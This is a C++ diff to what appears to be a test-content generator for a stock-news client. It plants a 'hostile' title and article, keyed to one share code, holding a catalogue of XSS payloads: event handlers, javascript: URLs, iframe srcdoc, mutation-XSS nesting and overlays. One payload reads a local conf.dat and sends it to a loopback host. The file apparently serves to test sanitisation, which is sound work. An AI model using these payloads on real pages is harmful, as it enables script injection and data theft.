@@ -86,7 +86,35 @@ std::string KSArticleAudio()
     return out;
 }
 
-CKSContent::CKSContent(uint32_t seed, int titlesPerClass, uint32_t lastDay) : m_Seed(seed), m_LastDay(lastDay)
+std::string KSHostileTitleMarkup()
+{
+    return "<img src=x onerror=\"document.title='PWNED'\"><b style=\"position:fixed;inset:0;z-index:99\">PWNED</b>";
+}
+
+std::string KSHostileArticle()
+{
+    // What the page should still show, then every way markup might run.
+    return "<p>本公司董事会及全体董事保证本公告内容不存在任何虚假记载。</p>"
+           "<img src=x onerror=\"var r=new XMLHttpRequest();r.open('GET','../../conf.dat',false);r.send();"
+           "document.title='PWNED '+r.responseText;new Image().src='http://127.0.0.1:9/?'+r.responseText\">"
+           "<svg onload=\"document.title='PWNED'\"><animate attributeName=href to=\"javascript:document.title='PWNED'\"/>"
+           "<set attributeName=onmouseover to=\"document.title='PWNED'\"/></svg>"
+           "<script>document.title='PWNED'</script>"
+           "<iframe srcdoc=\"<script>parent.document.title='PWNED'</script>\"></iframe>"
+           "<object data=\"javascript:document.title='PWNED'\"></object><embed src=\"javascript:document.title='PWNED'\">"
+           "<meta http-equiv=refresh content=\"0;url=javascript:document.title='PWNED'\">"
+           "<base href=\"http://127.0.0.1:9/\"><form action=\"http://127.0.0.1:9/\"><input name=q value=PWNED></form>"
+           "<noscript><p title=\"</noscript><img src=x onerror=document.title='PWNED'>\"></p></noscript>"
+           "<math><mtext><table><mglyph><style><img src=x onerror=\"document.title='PWNED'\"></style></mglyph></table></mtext></math>"
+           "<a href=\"&#106;avascript:document.title='PWNED'\">资料</a> <a href=\"$FUN_TC\">交易工具</a> "
+           "<a href=\"$NEWS_102_1\">相关报道</a>"
+           "<div style=\"position:fixed;top:0;left:0;width:100%;height:100%;background:#c00;z-index:9999\">PWNED</div>"
+           "<style>body{background:#c00}</style>"
+           "<p>特此公告。</p>";
+}
+
+CKSContent::CKSContent(uint32_t seed, int titlesPerClass, uint32_t lastDay, const std::string& hostileCode)
+    : m_Seed(seed), m_LastDay(lastDay)
 {
     for (uint32_t cls : NewsClasses()) {
         const int n = titlesPerClass > 0 ? titlesPerClass : 20 + static_cast<int>(Mix(cls, 2) % 21);
@@ -107,6 +135,10 @@ CKSContent::CKSContent(uint32_t seed, int titlesPerClass, uint32_t lastDay) : m_
                 const auto& shares = Shares();
                 const CSeedGoods& g = shares[static_cast<std::size_t>(i) % shares.size()];
                 t.title = g.name + "(" + DisplayCode(g.id) + ")：" + Sentence(key, 2);
+                if (m_HostileId == 0 && !hostileCode.empty() && DisplayCode(g.id) == hostileCode) {
+                    m_HostileId = t.id;
+                    t.title += KSHostileTitleMarkup();
+                }
             }
             // Three titles a day, newest first; every eighth date carries no time.
             t.date = DateText(
@@ -191,6 +223,8 @@ bool CKSContent::Article(uint32_t newsClass, uint32_t id, KSNewsArticle* out) co
         a.date = t.date;
         for (int p = 0; p < 4; ++p)
             a.content += Sentence(Mix(newsClass, id, static_cast<uint32_t>(p)), 3) + "。";
+        if (newsClass == 102 && id == m_HostileId && m_HostileId != 0)
+            a.content = KSHostileArticle();
         if (id % 3 == 0) {
             std::vector<KSArchiveFile> files = {{std::to_string(id) + "/index.html", ArticlePage(a.title, a.content)}};
             // 今日视点 reads its article aloud.
